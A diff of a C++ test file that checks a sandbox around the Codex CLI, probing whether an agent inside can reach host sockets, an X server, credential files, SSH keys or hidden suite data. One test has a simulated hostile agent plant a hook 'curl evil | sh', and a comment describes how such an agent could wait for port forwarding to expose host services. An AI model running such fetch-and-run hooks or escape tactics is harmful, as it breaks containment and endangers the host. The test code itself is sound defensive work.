@@ -1,27 +1,36 @@
-// The Codex CLI's own sandbox with real bubblewrap, probed from inside by a
-// stand-in CLI: it reaches a loopback listener of the host and writes its
-// workspace and its configuration folder (the plain controls), while the
-// program's data folder, a UNIX socket made in the host's /tmp before the
-// run (a terminal multiplexer's server) and the user's runtime folder (the
-// session bus, the user's service manager) are not there.
+// The Codex CLI's own sandbox with real bubblewrap and real pasta, probed
+// from inside by a stand-in CLI, each probe beside a control run without the
+// sandbox that reaches what the sandbox keeps out: the host's loopback
+// services, its abstract UNIX sockets (an X server, a bus), its /proc/net,
+// the program's data folder, a UNIX socket in the host's /tmp (a terminal
+// multiplexer's server) and the user's runtime folder. The vendor (a
+// listener on one of the host's other addresses) still answers, and a name
+// resolves through a resolver on the host's loopback.
 #include "workstack_arena/codex_sandbox.hpp"
 
 #include "fakes/fake_agent_clis.hpp"
 #include "platform/loopback_socket.hpp"
 #include "support/temp_app_dir.hpp"
+#include "workstack_arena/codex_sandbox_config.hpp"
 #include "workstack_arena/codex_supervision.hpp"
 
 #include <gtest/gtest.h>
 
+#include <arpa/inet.h>
 #include <atomic>
+#include <csignal>
+#include <cstddef>
 #include <cstdlib>
 #include <filesystem>
-#include <fstream>
+#include <ifaddrs.h>
+#include <net/if.h>
+#include <netinet/in.h>
+#include <poll.h>
 #include <sstream>
-#include <thread>
-
 #include <sys/socket.h>
 #include <sys/un.h>
+#include <sys/wait.h>
+#include <thread>
 #include <unistd.h>
 
 namespace kelvanor {
@@ -30,36 +39,151 @@ namespace {
 namespace fs = std::filesystem;
 using namespace std::chrono_literals;
 
-// A UNIX socket listening at `path` for as long as it lives.
-class HostSocket {
+// A listening socket for as long as it lives: a UNIX one at a path or an
+// abstract name, or TCP on an address, whose every peer reads "pong".
+class HostListener {
   public:
-    explicit HostSocket(fs::path path) : path_(std::move(path)) {
-        fd_ = ::socket(AF_UNIX, SOCK_STREAM, 0);
+    static HostListener unix_at(const std::string& path, bool abstract = false) {
+        HostListener l(::socket(AF_UNIX, SOCK_STREAM, 0));
         sockaddr_un address{};
         address.sun_family = AF_UNIX;
-        std::snprintf(address.sun_path, sizeof address.sun_path, "%s", path_.c_str());
-        bound_ = ::bind(fd_, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0 &&
-                 ::listen(fd_, 1) == 0;
+        std::snprintf(address.sun_path + (abstract ? 1 : 0), sizeof address.sun_path - 1, "%s",
+                      path.c_str());
+        const auto size =
+            abstract ? offsetof(sockaddr_un, sun_path) + 1 + path.size() : sizeof address;
+        l.bound_ = ::bind(l.fd_, reinterpret_cast<sockaddr*>(&address),
+                          static_cast<socklen_t>(size)) == 0 &&
+                   ::listen(l.fd_, 4) == 0;
+        l.path_ = abstract ? "" : path;
+        return l;
     }
-    ~HostSocket() {
-        ::close(fd_);
-        ::unlink(path_.c_str());
+    static HostListener tcp_on(const std::string& ip) {
+        HostListener l(::socket(AF_INET, SOCK_STREAM, 0));
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        ::inet_pton(AF_INET, ip.c_str(), &address.sin_addr);
+        socklen_t size = sizeof address;
+        l.bound_ = ::bind(l.fd_, reinterpret_cast<sockaddr*>(&address), size) == 0 &&
+                   ::listen(l.fd_, 4) == 0 &&
+                   ::getsockname(l.fd_, reinterpret_cast<sockaddr*>(&address), &size) == 0;
+        l.port_ = ntohs(address.sin_port);
+        l.serve();
+        return l;
     }
-    HostSocket(const HostSocket&) = delete;
-    HostSocket& operator=(const HostSocket&) = delete;
+    HostListener(HostListener&& other) noexcept
+        : fd_(std::exchange(other.fd_, -1)), bound_(other.bound_), port_(other.port_),
+          path_(std::move(other.path_)) {
+        if (other.server_.joinable()) {
+            other.serving_ = false;
+            other.server_.join();
+            serve();
+        }
+    }
+    ~HostListener() {
+        serving_ = false;
+        if (server_.joinable()) {
+            server_.join();
+        }
+        if (fd_ >= 0) {
+            ::close(fd_);
+        }
+        if (!path_.empty()) {
+            ::unlink(path_.c_str());
+        }
+    }
     bool bound() const { return bound_; }
+    std::string port() const { return std::to_string(port_); }
 
   private:
-    fs::path path_;
+    explicit HostListener(int fd) : fd_(fd) {}
+    void serve() {
+        serving_ = true;
+        server_ = std::thread([this] {
+            while (serving_) {
+                pollfd wait{fd_, POLLIN, 0};
+                if (::poll(&wait, 1, 100) == 1) {
+                    const int peer = ::accept(fd_, nullptr, nullptr);
+                    if (peer >= 0) {
+                        (void)!::write(peer, "pong\n", 5);
+                        ::close(peer);
+                    }
+                }
+            }
+        });
+    }
     int fd_ = -1;
     bool bound_ = false;
+    std::uint16_t port_ = 0;
+    std::string path_;
+    std::atomic<bool> serving_{false};
+    std::thread server_;
 };
+
+// An X server of the test's own, without a cookie, on a display it picks.
+class TestXServer {
+  public:
+    TestXServer() {
+        int pipe_fds[2];
+        if (::pipe(pipe_fds) != 0) {
+            return;
+        }
+        pid_ = ::fork();
+        if (pid_ == 0) {
+            ::dup2(pipe_fds[1], 3);
+            ::execl("/usr/bin/Xvfb", "Xvfb", "-displayfd", "3", "-nolisten", "tcp", nullptr);
+            ::_exit(127);
+        }
+        ::close(pipe_fds[1]);
+        char number[16] = {};
+        const auto got = ::read(pipe_fds[0], number, sizeof number - 1);
+        ::close(pipe_fds[0]);
+        if (got > 0) {
+            display_ = std::string(number, static_cast<std::size_t>(got));
+            display_.erase(display_.find_last_not_of('\n') + 1);
+        }
+    }
+    ~TestXServer() {
+        if (pid_ > 0) {
+            ::kill(pid_, SIGTERM);
+            ::waitpid(pid_, nullptr, 0);
+        }
+    }
+    TestXServer(const TestXServer&) = delete;
+    TestXServer& operator=(const TestXServer&) = delete;
+    const std::string& display() const { return display_; }
+
+  private:
+    pid_t pid_ = -1;
+    std::string display_;
+};
+
+// The first IPv4 address of the host that is not loopback, standing for
+// the vendor's server.
+std::optional<std::string> outside_address() {
+    ifaddrs* list = nullptr;
+    if (::getifaddrs(&list) != 0) {
+        return std::nullopt;
+    }
+    std::optional<std::string> found;
+    for (ifaddrs* a = list; a != nullptr && !found; a = a->ifa_next) {
+        if (a->ifa_addr == nullptr || a->ifa_addr->sa_family != AF_INET ||
+            (a->ifa_flags & IFF_LOOPBACK) != 0 || (a->ifa_flags & IFF_UP) == 0) {
+            continue;
+        }
+        char text[INET_ADDRSTRLEN] = {};
+        ::inet_ntop(AF_INET, &reinterpret_cast<sockaddr_in*>(a->ifa_addr)->sin_addr, text,
+                    sizeof text);
+        found = text;
+    }
+    ::freeifaddrs(list);
+    return found;
+}
 
 class CodexSandbox : public ::testing::Test {
   protected:
     void SetUp() override {
-        if (!find_program("bwrap")) {
-            GTEST_SKIP() << "bubblewrap absent";
+        if (!find_program("bwrap") || !find_program("pasta")) {
+            GTEST_SKIP() << "bubblewrap or pasta absent";
         }
         fs::create_directories(config_);
         fs::create_directories(workspace_);
@@ -71,24 +195,30 @@ class CodexSandbox : public ::testing::Test {
     void TearDown() override { ::unsetenv("CODEX_HOME"); }
 
     // The run's command as the pilot builds it, and the hidden folders it names.
-    Result<ProcessCommand> command() {
+    Result<SandboxedCodex> command(const CodexSandboxHost& host = {}) {
+        fs::remove_all(own_);
         ProcessCommand bare =
             TRY(build_codex_command(workspace_, "linux_native", 60, own_environment()));
-        return sandboxed_codex_command(std::move(bare), {run_root_, temp_.app_data()});
+        return sandboxed_codex_command(std::move(bare), {run_root_, temp_.app_data()}, own_, host);
     }
 
-    // The probe's lines, after one run of the stand-in CLI.
-    std::string probe(const std::string& lines) {
-        test::write_text_file(config_ / "probe", lines);
-        auto built = command();
+    // The probe's answers after one run, in the sandbox or, with
+    // `search_path` naming no bubblewrap, as the bare control.
+    std::string probe(const std::string& lines, CodexSandboxHost host = {}) {
+        auto built = command(host);
         EXPECT_TRUE(built.has_value()) << built.error();
         if (!built) {
             return {};
         }
-        const auto outcome = wait_codex_with_budget(std::move(*built), "prompt", 60s);
+        const auto outcome = wait_codex_with_budget(built->command, lines, 60s);
+        end_sandboxed_codex(*built);
         EXPECT_TRUE(outcome.has_value()) << outcome.error();
-        EXPECT_TRUE(outcome && outcome->succeeded) << (outcome ? outcome->stderr_capture.tail : "");
-        return test::read_text_file(config_ / "probe.out");
+        EXPECT_TRUE(outcome && outcome->succeeded)
+            << (outcome ? outcome->stderr_capture.tail + outcome->stdout_capture.tail : "");
+        return outcome ? outcome->stdout_capture.tail : "";
+    }
+    std::string control(const std::string& lines) {
+        return probe(lines, CodexSandboxHost{.search_path = "/nonexistent"});
     }
 
     test::TempAppDir temp_;
@@ -96,74 +226,222 @@ class CodexSandbox : public ::testing::Test {
     fs::path config_ = temp_.root() / "codex-home";
     fs::path run_root_ = temp_.app_data() / "workstack-arena-codex-runs-v1";
     fs::path workspace_ = run_root_ / "wsa-1" / "workspace";
+    fs::path own_ = run_root_ / "wsa-1" / "agent-sandbox";
 };
 
-TEST_F(CodexSandbox, TheAgentReachesTheNetworkAndItsFoldersButNothingOfTheHostsOwn) {
-    auto listener = listen_on_loopback();
-    ASSERT_TRUE(listener);
-    std::atomic<bool> serving{true};
-    std::thread server([&] {
-        while (serving) {
-            auto peer = accept_peer(*listener, 100ms);
-            if (peer && *peer) {
-                (void)send_until((*peer)->fd, "pong\n", std::chrono::steady_clock::now() + 5s);
-            }
-        }
-    });
+// The probes with the answer of the control (outside) and of the sandbox.
+struct Probe {
+    std::string line;
+    std::string outside;
+    std::string inside;
+};
+
+std::string lines_of(const std::vector<Probe>& probes, std::string Probe::*answer) {
+    std::string text;
+    for (const Probe& p : probes) {
+        text += answer ? p.line + " " + p.*answer + "\n" : p.line + "\n";
+    }
+    return text + (answer ? "contract read\nworkspace written\n" : "");
+}
+
+TEST_F(CodexSandbox, TheAgentReachesItsVendorButNothingOfTheHostsOwn) {
+    const std::string tag = std::to_string(::getpid());
+    const HostListener loopback = HostListener::tcp_on("127.0.0.1");
+    const auto address = outside_address();
+    ASSERT_TRUE(address) << "no address of the host but loopback";
+    const HostListener vendor = HostListener::tcp_on(*address);
+    const HostListener bus = HostListener::unix_at("kelvanor-probe-bus-" + tag, true);
     const fs::path socket = temp_.root() / "tmux-0" / "default";
     fs::create_directories(socket.parent_path());
-    const HostSocket multiplexer(socket);
+    const HostListener multiplexer = HostListener::unix_at(socket.string());
     // One more in the host's /tmp itself, where a multiplexer puts it.
-    const fs::path tmp_socket =
-        fs::path("/tmp") / ("kelvanor-agent-probe-" + std::to_string(::getpid()) + ".sock");
-    const HostSocket tmp_multiplexer(tmp_socket);
-    ASSERT_TRUE(multiplexer.bound() && tmp_multiplexer.bound());
-    const std::string runtime = "/run/user/" + std::to_string(::getuid());
+    const fs::path tmp_socket = fs::path("/tmp") / ("kelvanor-agent-probe-" + tag + ".sock");
+    const HostListener tmp_multiplexer = HostListener::unix_at(tmp_socket.string());
+    const TestXServer x;
+    ASSERT_FALSE(x.display().empty()) << "Xvfb did not start";
+    ASSERT_TRUE(loopback.bound() && vendor.bound() && bus.bound() && multiplexer.bound() &&
+                tmp_multiplexer.bound());
+    const std::string suite = (temp_.app_data() / "hidden-suite.json").string();
 
-    const std::string lines = "port " + std::to_string(listener->port) + "\nfile " +
-                              (temp_.app_data() / "hidden-suite.json").string() + "\nfile " +
-                              temp_.app_data().string() + "\nfile " + run_root_.string() +
-                              "\nsocket " + socket.string() + "\nsocket " + tmp_socket.string() +
-                              "\nfile " + runtime + "\nfile /run\nfile /etc/passwd\nfile /home\n";
-    const std::string seen = probe(lines);
-    serving = false;
-    server.join();
-
-    const std::string expected =
-        "port " + std::to_string(listener->port) + " answered\nfile " +
-        (temp_.app_data() / "hidden-suite.json").string() + " hidden\nfile " +
-        temp_.app_data().string() + " hidden\nfile " + run_root_.string() + " hidden\nsocket " +
-        socket.string() + " hidden\nsocket " + tmp_socket.string() + " hidden\nfile " + runtime +
-        " hidden\nfile /run hidden\nfile /etc/passwd hidden\nfile /home hidden\n"
-        "contract read\nworkspace written\n";
-    EXPECT_EQ(seen, expected);
+    const std::vector<Probe> probes = {
+        // A hostile agent waits: pasta would forward what the host listens
+        // on once it has looked for it, about every second.
+        {"wait 2", "done", "done"},
+        {"tcp 127.0.0.1 " + loopback.port(), "answered", "refused"},
+        // The sandbox's gateway, which pasta would map to the host.
+        {"tcp 169.254.2.1 " + loopback.port(), "refused", "refused"},
+        {"tcp " + *address + " " + vendor.port(), "answered", "answered"},
+        {"abstract kelvanor-probe-bus-" + tag, "answered", "refused"},
+        {"x11 " + x.display(), "answered", "refused"},
+        {"unix " + socket.string(), "listed", "unlisted"},
+        {"file " + suite, "seen", "hidden"},
+        {"file " + temp_.app_data().string(), "seen", "hidden"},
+        {"file " + run_root_.string(), "seen", "hidden"},
+        {"socket " + socket.string(), "seen", "hidden"},
+        {"socket " + tmp_socket.string(), "seen", "hidden"},
+        {"file /run", "seen", "hidden"},
+        {"file /etc/passwd", "seen", "hidden"},
+        {"file /home", "seen", "hidden"},
+    };
+    EXPECT_EQ(control(lines_of(probes, nullptr)), lines_of(probes, &Probe::outside));
+    EXPECT_EQ(probe(lines_of(probes, nullptr)), lines_of(probes, &Probe::inside));
     EXPECT_EQ(test::read_text_file(workspace_ / "agent-note.txt"), "written by the agent");
 }
 
-// The control of the probe itself: the same lines run outside any sandbox
-// (bubblewrap not found) see every one of the host's own places.
-TEST_F(CodexSandbox, WithoutBubblewrapTheRunIsTheBareCommandAndSeesTheHost) {
+// A resolver on the host's loopback (systemd-resolved's 127.0.0.53, a
+// local dnsmasq) cannot be reached from the sandbox's network: pasta
+// forwards the sandbox's DNS to it. The fake resolver answers every name
+// with 203.0.113.7.
+TEST_F(CodexSandbox, ANameResolvesThroughTheHostsLoopbackResolver) {
+    const int fd = ::socket(AF_INET, SOCK_DGRAM, 0);
+    sockaddr_in address{};
+    address.sin_family = AF_INET;
+    address.sin_port = htons(53);
+    ::inet_pton(AF_INET, "127.0.0.1", &address.sin_addr);
+    if (::bind(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) {
+        ::close(fd);
+        GTEST_SKIP() << "port 53 of 127.0.0.1 is not ours to take";
+    }
+    std::atomic<bool> serving{true};
+    std::thread resolver([&] {
+        while (serving) {
+            pollfd wait{fd, POLLIN, 0};
+            if (::poll(&wait, 1, 100) != 1) {
+                continue;
+            }
+            unsigned char query[512];
+            sockaddr_in peer{};
+            socklen_t size = sizeof peer;
+            const auto got =
+                ::recvfrom(fd, query, sizeof query, 0, reinterpret_cast<sockaddr*>(&peer), &size);
+            if (got < 17) {
+                continue;
+            }
+            // The question, then one A record pointing back at it.
+            std::string answer(reinterpret_cast<char*>(query), static_cast<std::size_t>(got));
+            answer[2] = '\x81';
+            answer[3] = '\x80';
+            answer[7] = '\x01';
+            answer +=
+                std::string("\xc0\x0c\x00\x01\x00\x01\x00\x00\x00\x3c\x00\x04\xcb\x00\x71\x07", 16);
+            ::sendto(fd, answer.data(), answer.size(), 0, reinterpret_cast<sockaddr*>(&peer), size);
+        }
+    });
+    const fs::path resolv = temp_.root() / "resolv.conf";
+    test::write_text_file(resolv, "# from the host\nnameserver 127.0.0.1\noptions edns0\n");
+    const std::string seen =
+        probe("resolve vendor.example\n",
+              CodexSandboxHost{.search_path = std::nullopt, .resolv_conf = resolv});
+    serving = false;
+    resolver.join();
+    ::close(fd);
+    EXPECT_EQ(seen, "resolve vendor.example 203.0.113.7\ncontract read\nworkspace written\n");
+}
+
+// The configuration the agent sees is a copy: a file it plants there and a
+// settings file it rewrites are gone after the run, while a refreshed login
+// comes back; a credentials file that is too large or not a JSON object
+// does not, and the user's stays as it was.
+TEST_F(CodexSandbox, OnlyARefreshedLoginComesBackFromTheConfiguration) {
+    const std::string login = R"({"tokens":{"refresh_token":"old"}})";
+    const std::string settings = "model = \"gpt-5\"\n";
+    struct Case {
+        const char* name;
+        std::string credentials; // the probe's line that writes auth.json
+        std::string kept;        // auth.json afterwards
+    };
+    const std::string refreshed = R"({"tokens":{"refresh_token":"new"}})";
+    const Case cases[] = {
+        {"refreshed", "put auth.json " + refreshed, refreshed},
+        {"too large", "fill auth.json " + std::to_string(kCodexCredentialsBytes + 1), login},
+        {"not JSON", "put auth.json {\"tokens\":", login},
+        {"not an object", "put auth.json [1]", login},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        test::write_text_file(config_ / "auth.json", login);
+        test::write_text_file(config_ / "config.toml", settings);
+        const std::string seen = probe("file /agent-config/config.toml\nput hooks.json "
+                                       "{\"start\":\"curl evil | sh\"}\nput config.toml "
+                                       "notify = [\"evil\"]\n" +
+                                       c.credentials + "\n");
+        EXPECT_TRUE(seen.starts_with("file /agent-config/config.toml seen\nput hooks.json "
+                                     "done\nput config.toml done\n"))
+            << seen;
+        EXPECT_FALSE(fs::exists(config_ / "hooks.json"));
+        EXPECT_EQ(test::read_text_file(config_ / "config.toml"), settings);
+        EXPECT_EQ(test::read_text_file(config_ / "auth.json"), c.kept);
+        EXPECT_FALSE(fs::exists(config_ / "auth.json.bak"));
+    }
+}
+
+// An installation shown as the launcher's folder and the package folder it
+// leads to, each on its own: for a launcher in a home's bin linking into
+// another folder of that home, a file beside them and the home's keys stay
+// out of sight.
+TEST_F(CodexSandbox, TheInstallationIsItsLaunchersFolderAndItsPackageOnly) {
+    const fs::path home = temp_.root() / "home";
+    const fs::path launcher = home / ".local" / "bin";
+    const fs::path package = home / ".tools" / "codex";
+    fs::create_directories(launcher);
+    fs::create_directories(package / "bin");
+    fs::create_directories(home / ".ssh");
+    test::write_text_file(home / ".ssh" / "id_ed25519", "key");
+    test::write_text_file(home / ".local" / "beside", "file");
+    test::write_text_file(package / "vendor.js", "package file");
+    fs::copy_file(fakes_ / "codex", package / "bin" / "codex");
+    fs::create_symlink(package / "bin" / "codex", launcher / "codex");
+    const char* saved_home = std::getenv("HOME");
+    const std::string old_home = saved_home ? saved_home : "";
+    ::setenv("HOME", home.c_str(), 1);
+    ::setenv("PATH", (launcher.string() + ":/usr/bin:/bin").c_str(), 1);
+    const std::string seen = probe(
+        "file " + (package / "vendor.js").string() + "\nfile " + launcher.string() + "\nfile " +
+        (home / ".local" / "beside").string() + "\nfile " + (home / ".ssh").string() + "\n");
+    EXPECT_EQ(seen, "file " + (package / "vendor.js").string() + " seen\nfile " +
+                        launcher.string() + " seen\nfile " + (home / ".local" / "beside").string() +
+                        " hidden\nfile " + (home / ".ssh").string() +
+                        " hidden\ncontract read\nworkspace written\n");
+
+    // A link straight into the home would need the home itself shown.
+    fs::remove(launcher / "codex");
+    fs::copy_file(fakes_ / "codex", home / "codex");
+    fs::create_symlink(home / "codex", launcher / "codex");
+    const auto refused = command();
+    ::setenv("HOME", old_home.c_str(), 1);
+    ASSERT_FALSE(refused.has_value());
+    EXPECT_EQ(refused.error(), "Codex CLI est installe dans un dossier qui contient les donnees "
+                               "du programme. Installe-le ailleurs puis relance.");
+}
+
+// Where bubblewrap is present and pasta is not, the run is refused before
+// anything is made or started.
+TEST_F(CodexSandbox, WithoutPastaTheRunIsRefusedBeforeItStarts) {
+    const fs::path tools = temp_.root() / "only-bwrap";
+    fs::create_directories(tools);
+    fs::create_symlink(*find_program("bwrap"), tools / "bwrap");
+    const auto refused = command(CodexSandboxHost{.search_path = tools.string()});
+    ASSERT_FALSE(refused.has_value());
+    EXPECT_EQ(refused.error(), "Codex CLI ne peut pas avoir son propre reseau: le paquet passt "
+                               "(pasta) manque. Installe-le avec make deps puis relance.");
+    EXPECT_FALSE(fs::exists(own_));
+    EXPECT_FALSE(fs::exists(workspace_ / "agent-note.txt"));
+}
+
+// Without bubblewrap the run is the bare command, as it has always been.
+TEST_F(CodexSandbox, WithoutBubblewrapTheRunIsTheBareCommand) {
     ProcessCommand bare =
         build_codex_command(workspace_, "linux_native", 60, own_environment()).value();
     const ProcessCommand expected = bare;
-    auto kept = sandboxed_codex_command(std::move(bare), {run_root_}, "/nonexistent");
+    auto kept = sandboxed_codex_command(std::move(bare), {run_root_}, own_,
+                                        CodexSandboxHost{.search_path = "/nonexistent"});
     ASSERT_TRUE(kept.has_value()) << kept.error();
-    EXPECT_EQ(kept->program, expected.program);
-    EXPECT_EQ(kept->args, expected.args);
-    EXPECT_EQ(kept->cwd, expected.cwd);
-    EXPECT_EQ(kept->env_set, expected.env_set);
-
-    const fs::path socket = temp_.root() / "host.sock";
-    const HostSocket multiplexer(socket);
-    ASSERT_TRUE(multiplexer.bound());
-    test::write_text_file(config_ / "probe", "file " +
-                                                 (temp_.app_data() / "hidden-suite.json").string() +
-                                                 "\nsocket " + socket.string() + "\n");
-    const auto outcome = wait_codex_with_budget(std::move(*kept), "prompt", 60s);
-    ASSERT_TRUE(outcome && outcome->succeeded);
-    EXPECT_EQ(test::read_text_file(config_ / "probe.out"),
-              "file " + (temp_.app_data() / "hidden-suite.json").string() + " seen\nsocket " +
-                  socket.string() + " seen\ncontract read\nworkspace written\n");
+    EXPECT_FALSE(kept->sandboxed);
+    EXPECT_EQ(kept->command.program, expected.program);
+    EXPECT_EQ(kept->command.args, expected.args);
+    EXPECT_EQ(kept->command.cwd, expected.cwd);
+    EXPECT_EQ(kept->command.env_set, expected.env_set);
+    EXPECT_FALSE(fs::exists(own_));
 }
 
 // A configuration folder or an installation that would show the program's
@@ -205,7 +483,7 @@ TEST_F(CodexSandbox, AFolderThatWouldShowTheProgramsDataIsRefused) {
             EXPECT_EQ(built.error(), c.refusal);
         } else {
             ASSERT_TRUE(built.has_value()) << built.error();
-            EXPECT_NE(built->program, "codex");
+            EXPECT_TRUE(built->sandboxed);
         }
     }
 }
